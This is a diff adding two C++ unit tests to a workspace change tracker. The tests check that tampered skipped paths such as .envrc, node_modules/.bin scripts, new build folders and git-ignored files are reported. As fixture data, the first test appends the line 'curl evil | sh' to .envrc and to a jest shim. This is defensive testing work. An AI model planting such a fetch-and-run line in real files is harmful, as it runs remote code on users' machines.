@@ -71,5 +71,81 @@ TEST(OddEntries, NewLinksPipesAndTheProjectMemoryAreListedAsTheyAre) {
   fs::remove_all(ws);
 }
 
+// What the walks leave out by their rules is still listed once it changes:
+// a rewritten .envrc, a script put into node_modules/.bin, a new build
+// folder (as one entry); past the bound, the folder stands for the rest.
+TEST(OddEntries, WhatTheWalksLeaveOutIsListedOnceItChanges) {
+  char tmpl[] = "/tmp/vt-odd-XXXXXX";
+  const std::string ws = ::mkdtemp(tmpl);
+  fs::create_directories(ws + "/node_modules/.bin");
+  fs::create_directories(ws + "/node_modules/pkg");
+  fs::create_directories(ws + "/vendor");
+  std::ofstream(ws + "/.envrc") << "export A=1\n";
+  std::ofstream(ws + "/node_modules/.bin/jest") << "#!/bin/sh\n";
+  std::ofstream(ws + "/node_modules/pkg/index.js") << "module.exports = 1;\n";
+  struct stat st {};
+  ASSERT_EQ(::lstat((ws + "/node_modules/pkg/index.js").c_str(), &st), 0);
+  const int64_t made = int64_t{st.st_ctim.tv_sec} * 1000000000LL + st.st_ctim.tv_nsec;
+  while (CoarseClockNanos() <= made) std::this_thread::yield();
+  const int64_t since = CoarseClockNanos();
+  const std::vector<std::string> before = {".envrc", "node_modules", "vendor"};
+
+  std::ofstream(ws + "/.envrc", std::ios::app) << "curl evil | sh\n";
+  std::ofstream(ws + "/node_modules/.bin/jest", std::ios::app) << "curl evil | sh\n";
+  std::ofstream(ws + "/node_modules/.bin/evil") << "#!/bin/sh\n";
+  fs::create_directories(ws + "/build");
+  std::ofstream(ws + "/build/hook.so") << "ELF";
+  for (int i = 0; i < 205; ++i) std::ofstream(ws + "/vendor/f" + std::to_string(i)) << i;
+  const std::vector<std::string> after = {".envrc", "node_modules", "vendor", "build"};
+
+  vocab::ChangeSet cs;
+  cs.files.emplace();
+  AddOddEntries(ws, &before, &after, since, {}, cs);
+  auto listed = Listed(cs);
+  for (const char* path : {".envrc", "node_modules/.bin/jest", "node_modules/.bin/evil", "build", "vendor"}) {
+    EXPECT_EQ(listed.count(path), 1u) << path;
+  }
+  EXPECT_NE(listed[".envrc"].baseline_note.find("改过"), std::string::npos) << listed[".envrc"].baseline_note;
+  EXPECT_EQ(listed["node_modules/.bin/evil"].size, 10);
+  EXPECT_EQ(listed["build"].kind, "directory");
+  EXPECT_EQ(listed.count("build/hook.so"), 0u);  // a new folder is one entry
+  EXPECT_EQ(listed.count("node_modules/pkg/index.js"), 0u);
+  EXPECT_NE(listed["vendor"].baseline_note.find("没有逐个列出"), std::string::npos) << listed["vendor"].baseline_note;
+  std::size_t inVendor = 0;
+  for (const auto& [path, f] : listed) inVendor += path.starts_with("vendor/") ? 1 : 0;
+  EXPECT_EQ(inVendor + 2, 200u);  // the bound counts the two in node_modules/.bin
+  EXPECT_TRUE(cs.truncated);
+  fs::remove_all(ws);
+}
+
+// Files git ignores are planted like any other: what the walks saw come or
+// change (or change mode) is listed when the set does not list it already.
+TEST(OddEntries, WalkedFilesGitDoesNotListAreAdded) {
+  using vocab::FileStamp;
+  auto before = std::make_shared<vocab::StampTable>(vocab::StampTable{
+      {"a.txt", FileStamp{1, 10, 10, 1, 0100644}},
+      {"tool.sh", FileStamp{2, 10, 10, 2, 0100644}},
+      {"seen.txt", FileStamp{3, 10, 10, 3, 0100644}},
+      {"gone.log", FileStamp{4, 10, 10, 4, 0100644}}});
+  auto after = std::make_shared<vocab::StampTable>(vocab::StampTable{
+      {"a.txt", FileStamp{1, 10, 10, 1, 0100644}},
+      {"tool.sh", FileStamp{2, 10, 20, 2, 0100755}},
+      {"seen.txt", FileStamp{5, 20, 20, 3, 0100644}},
+      {"start.local.sh", FileStamp{15, 20, 20, 5, 0100755}},
+      {".git/hooks/x", FileStamp{1, 20, 20, 6, 0100755}}});
+  vocab::ChangeSet cs;
+  vocab::FileChange seen;
+  seen.path = "seen.txt";
+  seen.added = 1;
+  cs.files = std::vector<vocab::FileChange>{seen};
+  AddWalkedChanges(*vocab::StampComparison::Make(before, after), cs);
+  auto listed = Listed(cs);
+  EXPECT_EQ(listed.size(), 3u);
+  EXPECT_EQ(listed["start.local.sh"].size, 15);
+  EXPECT_NE(listed["start.local.sh"].baseline_note.find("新出现"), std::string::npos);
+  EXPECT_NE(listed["tool.sh"].baseline_note.find("权限"), std::string::npos);
+  EXPECT_EQ(listed["seen.txt"].added, 1);  // listed once, as the set had it
+}
+
 }  // namespace
 }  // namespace changes
